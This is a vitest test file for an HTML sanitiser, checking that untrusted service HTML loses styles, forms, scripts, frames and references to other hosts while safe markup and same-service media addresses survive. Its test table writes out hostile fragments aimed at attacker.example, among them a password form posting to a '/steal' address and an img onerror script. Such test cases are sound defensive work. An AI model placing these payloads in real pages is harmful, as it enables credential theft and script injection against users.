// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { baseAddress } from '../config';
import { sanitizeServiceHtml } from './service_html';

/**
 * The base address is followed directly by the path, so the path must bring its own leading slash.
 */
const own = (path: string) => `${baseAddress}${path}`;

/** The sanitised fragment, parsed again, for asking what survived. */
function sanitized(html: string): HTMLElement {
  // Parsing the result again lets the cases ask about elements and attributes as a browser would
  // build them, instead of searching the string.
  const box = document.createElement('div');
  box.innerHTML = sanitizeServiceHtml(html);
  return box;
}

/** Every address the sanitised fragment could make the browser fetch. */
function fetchedAddresses(box: HTMLElement): string[] {
  // An `a` is left out for its `href` because a link loads only when followed; an `href` on
  // another element, such as an SVG `image`, counts. Values come back raw, a whole `srcset` as one
  // string. Addresses inside a `style` attribute are not seen here, which is why the cases check
  // for that attribute separately.
  return [...box.querySelectorAll('*')].flatMap((element) =>
    ['src', 'srcset', 'poster', 'background', 'href', 'data', 'action']
      .filter((name) => element.hasAttribute(name) && !(name === 'href' && element.localName === 'a'))
      .map((name) => element.getAttribute(name)!),
  );
}

// The two directions balance each other: the first table lists what must go, while the later cases
// fail if the sanitiser removes too much.
describe('sanitizeServiceHtml', () => {
  // Each row is a name for the title and a fragment holding the word "notice", which must survive.
  // In the label row the word sits inside the element that has to go, so the tag is dropped and
  // its text kept. The paths starting with `@` or `.` matter because, put straight after a host
  // name, they would make the address name another host.
  it.each([
    ['a style sheet that hides everything', '<p>notice</p><style>*{display:none!important}</style>'],
    [
      'a style sheet that imports another',
      '<p>notice</p><style>@import url(https://attacker.example/a.css);</style>',
    ],
    [
      'a fixed paragraph over the app',
      '<p style="position:fixed;inset:0;z-index:99999;background:red">notice</p>',
    ],
    [
      'a style attribute fetching a picture',
      '<p style="background:url(https://attacker.example/p.png)">notice</p>',
    ],
    [
      'a form posting a password elsewhere',
      '<form action="https://attacker.example/steal" method="post"><input type="password" name="p"><input type="submit"></form><p>notice</p>',
    ],
    ['a bare form with a button', '<form><button>Go</button></form><p>notice</p>'],
    ['a select and a text area', '<select><option>a</option></select><textarea>t</textarea><p>notice</p>'],
    ['a label bound to a field of the app', '<label for="email">notice</label>'],
    ['a linked style sheet', '<p>notice</p><link rel="stylesheet" href="https://attacker.example/a.css">'],
    ['a picture on another host', '<img src="https://attacker.example/p.png"><p>notice</p>'],
    ['a protocol-relative picture', '<img src="//attacker.example/p.png"><p>notice</p>'],
    [
      'a picture whose path leaves the service',
      '<img src="@attacker.example/p.png"><img src=".attacker.example/p.png"><p>notice</p>',
    ],
    ['a data picture', '<img src="data:image/png;base64,iVBORw0KGgo="><p>notice</p>'],
    [
      'a srcset with one candidate on another host',
      `<img srcset="${own('/media/a.png')} 1x, https://attacker.example/p.png 2x"><p>notice</p>`,
    ],
    [
      'a picture source on another host',
      '<picture><source srcset="https://attacker.example/p.webp" type="image/webp"><source src="https://attacker.example/p.png"></picture><p>notice</p>',
    ],
    [
      'a video poster on another host',
      '<video poster="https://attacker.example/p.png"></video><p>notice</p>',
    ],
    [
      'a video and a track on another host',
      '<audio src="https://attacker.example/a.mp3"><track src="https://attacker.example/t.vtt"></audio><p>notice</p>',
    ],
    [
      'a table background on another host',
      '<table background="https://attacker.example/p.png"><tr><td>notice</td></tr></table>',
    ],
    [
      'an SVG picture on another host',
      '<svg><image href="https://attacker.example/p.png"/></svg><p>notice</p>',
    ],
    [
      'a frame, an object and an embed',
      '<iframe src="https://attacker.example/"></iframe><object data="https://attacker.example/o"></object><embed src="https://attacker.example/e"><p>notice</p>',
    ],
    [
      'a base address and a refresh',
      '<p>notice</p><base href="https://attacker.example/"><meta http-equiv="refresh" content="0;url=https://attacker.example/">',
    ],
    [
      'an image map whose link escapes the opener',
      '<map name="m"><area shape="default" href="https://attacker.example/"></map><img usemap="#m"><p>notice</p>',
    ],
    ['a popover in the top layer', '<div popover="manual" id="x">notice</div>'],
    ['a script', '<script>window.hit = 1</script><img src=x onerror="window.hit = 1"><p>notice</p>'],
  ])('removes %s', (_, html) => {
    const box = sanitized(html);
    // Covers the elements that must not remain at all. `img`, `video` and `table` are missing from
    // the list because they may stay once their addresses are gone.
    expect(
      box.querySelector(
        'style, link, form, input, button, select, textarea, option, label, iframe, object, embed, base, meta, map, area, svg, script',
      ),
    ).toBeNull();
    // These attributes must go even where their element stays, as with the popover `div`.
    expect(box.querySelector('[style], [popover], [onerror]')).toBeNull();
    // Empty means nothing at all is left to fetch. In the mixed `srcset` row the candidate on the
    // service goes along with the foreign one, and in the script row the bare `x` goes too.
    expect(fetchedAddresses(box)).toEqual([]);
    // Without this, a sanitiser returning an empty string would pass all the checks above.
    expect(box.textContent).toContain('notice');
  });

  it('keeps ordinary markup and its links', () => {
    // Written just as the DOM serialises it, with double quotes and closed tags, because the
    // result is compared as a string. The link must come back without added or changed attributes.
    const html =
      '<p>A <b>bold</b> and <i>italic</i> notice.</p><ul><li>one</li><li>two</li></ul><a href="https://lumora.test/rules">rules</a>';
    expect(sanitizeServiceHtml(html)).toBe(html);
  });

  // Each row gives a name, the input and the exact output. A path gains the base address, a full
  // address on the service stays as it is, and a `srcset` is rewritten candidate by candidate with
  // its `1x` and `2x` kept.
  it.each([
    ['a path on the service', '<img src="/media/seed/lab.svg">', `<img src="${own('/media/seed/lab.svg')}">`],
    [
      'a full address on the service',
      `<img src="${own('/media/a.png')}">`,
      `<img src="${own('/media/a.png')}">`,
    ],
    [
      'a srcset on the service',
      '<img srcset="/media/a.png 1x, /media/b.png 2x">',
      `<img srcset="${own('/media/a.png')} 1x, ${own('/media/b.png')} 2x">`,
    ],
    [
      'a picture source on the service',
      '<picture><source srcset="/media/a.webp"><img src="/media/a.png"></picture>',
      `<picture><source srcset="${own('/media/a.webp')}"><img src="${own('/media/a.png')}"></picture>`,
    ],
    [
      'a video with its poster on the service',
      '<video poster="/media/p.png" src="/media/v.mp4"></video>',
      `<video poster="${own('/media/p.png')}" src="${own('/media/v.mp4')}"></video>`,
    ],
  ])('keeps %s, as an address on the service', (_, html, expected) => {
    // An exact match, so the order of attributes and the comma and space between candidates count
    // as well.
    expect(sanitizeServiceHtml(html)).toBe(expected);
  });
});
